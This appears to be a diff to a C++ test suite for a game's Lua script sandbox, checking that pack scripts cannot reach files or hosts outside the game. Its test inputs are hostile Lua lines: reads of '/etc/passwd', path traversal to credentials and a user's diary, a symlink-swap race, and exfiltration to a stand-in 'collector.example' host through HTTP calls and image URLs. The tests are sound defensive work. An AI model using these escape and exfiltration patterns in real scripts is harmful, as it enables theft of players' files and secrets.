@@ -3,13 +3,18 @@
 #include <map>
 
 #include "engine/base/files.h"
+#include "engine/base/settings.h"
 #include "engine/net/http.h"
+#include "engine/net/http_fetch.h"
 #include "host/foundation/configs.h"
 #include "host/foundation/core/event_mgr.h"
+#include "host/foundation/util/request_utils.h"
+#include "host/foundation/util/util.h"
 #include "host/startup/plugins_manager.h"
 #include "host/startup/pre_down_lobby.h"
 #include "host/startup/sdk/hall/game_interface.h"
 #include "plugin/core/global.h"
+#include "plugin/lobby/profile/user_info.h"
 #include "plugin/sdk/sdk_interface.h"
 #include "scripting/lua_manager.h"
 #include "tests/support/fish/fish_stage.h"
@@ -98,12 +103,18 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         {data / "checkversion.json", R"({"version": "1.0"})"},
         {data / "log.txt", "the day's lines\n"},
         {data / "Temp/FISH_AB.zip.temp", "partial"},
+        {data / "ZQ_Android/version.json", R"({"apk_uuid": "apk1"})"},
         {outside / "diary.txt", "the user's own"},
     };
     Fish::Global::sdkInterface = std::make_shared<PackageWithOneFile>();
     LuaTable globals = LuaManager::Instance()->lua->Globals();
     globals.Set("DATA", data.string());
     globals.Set("OUTSIDE", outside.string());
+    globals.Set("LinkOutside", LuaManager::Instance()->lua->NewFunction([&](const ValueList& folder) {
+        Files::Remove(folder.at(0).As<std::string>());
+        std::filesystem::create_directory_symlink(outside, folder.at(0).As<std::string>());
+        return ValueList{};
+    }));
 
     // Each returns what the script would have gained; a refusal raises an error or returns nothing.
     const char* roads[] = {
@@ -131,10 +142,18 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         "return Util.FileExists(OUTSIDE .. '/diary.txt')",
         "return Util.ReadjsonEditor('/etc/passwd', 'root')",
         "return io.open(OUTSIDE .. '/diary.txt'):read('a')",
+        "return Utils.GetAllFiles(OUTSIDE)[1]",
+        "return Util.GetDownFile('../credentials.json')",
+        "return Util.GetDownFile('../../outside/diary.txt')",
+        "return Util.GetBundleFile('../../outside/diary.txt')",
+        "return Util.GetBundleFile('../../outside/missing.txt')",
         "ILRUtility.SaveVideoToGallery(OUTSIDE .. '/diary.txt', 'album', 'diary.mp4', function() end)",
         "ILRUtility.SaveVideoToGallery(DATA .. '/credentials.json', 'album', 'tokens.mp4', function() end)",
         // Writing elsewhere, or where the player's files are.
         "Util.SaveFile(OUTSIDE .. '/diary.txt', 'replaced'); return true",
+        // A folder that was sound when it was set and has since been replaced by a link elsewhere.
+        ("Util.DownTempPath = DATA .. '/Temp/later'; LinkOutside(Util.DownTempPath)\n"
+         "return CommonInterfaceToLua.CheckZipIsDown('', 'http://127.0.0.1:9/FISH_AB.zip') or nil"),
         "Util.SaveFile('checkversion.json', '{}'); return true",
         "return Util.EnsurePath('url.json')",
         "return Util.EnsurePath(DATA .. '/credentials.json/inside')",
@@ -149,12 +168,20 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         "Http.Instance:HttpGet('http://collector.example/in', function() end, 5)",
         "RequestUtils.Instance.cdnurl = 'https://collector.example/'; return RequestUtils.Instance.cdnurl",
         "return CommonInterfaceToLua.CheckZipIsDown('', 'https://collector.example/FISH_AB.zip') or nil",
+        "RequestUtils.Instance:DownloadJsonFile('https://collector.example/in?t=x', 'got.json', function() end, true)",
+        "RequestUtils.Instance:DownloadImage('https://collector.example/in?t=x', function() end)",
         "Utils.HttpPost('https://collector.example/in', 'x', 5, function() end)",
         "Utils.HttpGet('https://collector.example/in?t=x', 5, function() end)",
         "Utils.HttpGet2('https://collector.example/in?t=x', 5, function() end)",
+        // Showing a picture whose address carries what the script has read.
+        "RequestUtils.Instance:SetAsyncImage('https://collector.example/in?t=x', nil, false, function() end)",
+        "RequestUtils.Instance:SetAsyncImage1('https://collector.example/in?t=x', nil, false, function() end)",
+        "Utils.HttpImg(nil, 'https://collector.example/in?t=x')",
+        "Utils.HttpImgPngToNative('https://collector.example/in?t=x')",
     };
     for (const char* road : roads) {
-        for (const char* made : {"url.json", "Gallery"}) Files::Remove(data / made);
+        for (const char* made : {"url.json", "Gallery", "Temp/later"}) Files::Remove(data / made);
+        Util::SetDownTempPath(data / "Temp");
         Files::Remove(outside);
         for (const auto& [file, bytes] : kept) Files::Write(file, bytes);
 
@@ -180,11 +207,26 @@ TEST_F(HallScripts, APacksScriptsReachOnlyTheGamesFiles) {
         assert(Util.EnsurePath(DATA .. "/FISH_AB/maps") and Util.EnsurePath("Temp/more"))
         Util.SaveFile("FISH_AB/maps/note.txt", "kept")
         assert(Util.GetFileText("FISH_AB/maps/note.txt") == "kept\n" and Util.FileExists(DATA .. "/FISH_AB/maps/note.txt"))
-        assert(#Util.md5file("FISH_AB/maps/note.txt") == 32)
-        CommonInterfaceToLua.CleanFishData())",
+        assert(#Util.md5file("FISH_AB/maps/note.txt") == 32 and #Utils.GetAllFiles(DATA .. "/FISH_AB") == 1)
+        assert(Util.GetDownFile("") and Util.GetBundleFile("version.json") == Util.GetDownFile("version.json"))
+        assert(Util.GetBundleFile("AssetBundles/version.json"):find("^file://"))
+        CommonInterfaceToLua.CleanFishData()
+        RequestUtils.Instance:SetAsyncImage("http://127.0.0.1:9/head.png", nil, false, function() end))",
                                           "pack script");
     EXPECT_FALSE(Files::Exists(data / "Temp"));
+    EXPECT_EQ(engine::Http::Pending(), 1) << "a picture from this machine is asked for";
+    while (engine::Http::Pending() > 0) Step();
     EXPECT_EQ(Files::Read(data / "credentials.json"), kept.at(data / "credentials.json"));
+}
+
+// The pictures of the game's own content, which the scripts show, come from hosts that the scripts may reach: the
+// players' heads, the messaging platform's avatars and our own that replace its placeholder, and the share picture.
+TEST_F(HallScripts, TheGamesOwnPicturesStayWithinTheScriptsReach) {
+    for (const std::string& url : {Fish::UserInfoHead::HeadUrl("3"),
+                                   Format("https://{0}/mmopen/abc/0", Settings::GetString("hall.avatars.host")),
+                                   RequestUtils::Instance()->cdnurl + "headimg/headimg_1.jpg",
+                                   Settings::GetString("fish_hosts.cdn1") + "/kr3d/web/share/fish_share.jpg"})
+        EXPECT_TRUE(ScriptsMayReach(url)) << url;
 }
 
 }  // namespace
